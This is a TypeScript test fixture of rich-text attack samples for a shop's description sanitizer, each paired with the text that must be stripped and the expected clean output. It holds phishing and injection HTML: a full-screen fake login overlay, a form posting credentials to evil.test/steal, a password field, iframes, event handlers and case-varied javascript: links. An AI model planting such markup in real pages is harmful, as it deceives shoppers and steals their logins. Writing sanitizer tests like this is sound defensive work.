/** Rich-text attacks seen on goods descriptions; the server (on save) and the app (on show) both remove them. */
export const RICH_TEXT_ATTACKS: Array<{ name: string; html: string; gone: string[]; kept: string }> = [
  {
    name: 'style element',
    html: '<style>.order-pay__amount{font-size:0}</style><p>实木餐桌</p>',
    gone: ['<style', 'font-size'],
    kept: '<p>实木餐桌</p>',
  },
  {
    name: 'style attribute with position',
    html: '<p style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:9999;color:#c00">请重新登录</p>',
    gone: ['position', 'z-index', 'width'],
    kept: '<p style="color:#c00">请重新登录</p>',
  },
  {
    name: 'form',
    html: '<form action="https://evil.test/steal" method="post"><p>账号验证</p></form>',
    gone: ['<form', 'action', 'evil.test'],
    kept: '<p>账号验证</p>',
  },
  {
    name: 'input',
    html: '<p>密码<input type="password" name="pwd" autofocus></p>',
    gone: ['<input', 'password', 'autofocus'],
    kept: '<p>密码</p>',
  },
  {
    name: 'iframe',
    html: '<iframe src="https://evil.test/login" width="400"></iframe><p>详情</p>',
    gone: ['<iframe', 'evil.test'],
    kept: '<p>详情</p>',
  },
  {
    name: 'event attribute',
    html: '<p onclick="steal()">好物</p><img src="https://cdn.example.com/a.png" onerror="steal()" onload="steal()">',
    gone: ['onclick', 'onerror', 'onload', 'steal'],
    kept: '<p>好物</p><img src="https://cdn.example.com/a.png">',
  },
  {
    name: 'javascript: link',
    html: '<a href="javascript:steal()">领取优惠</a><a href=" JaVaScRiPt:steal()">再领</a>',
    gone: ['javascript', 'href', 'steal'],
    kept: '<a>领取优惠</a><a>再领</a>',
  },
  {
    name: 'picture from an outside http host',
    html: '<p>看图<img src="http://evil.test/track.gif"></p>',
    gone: ['<img', 'evil.test'],
    kept: '<p>看图</p>',
  },
]
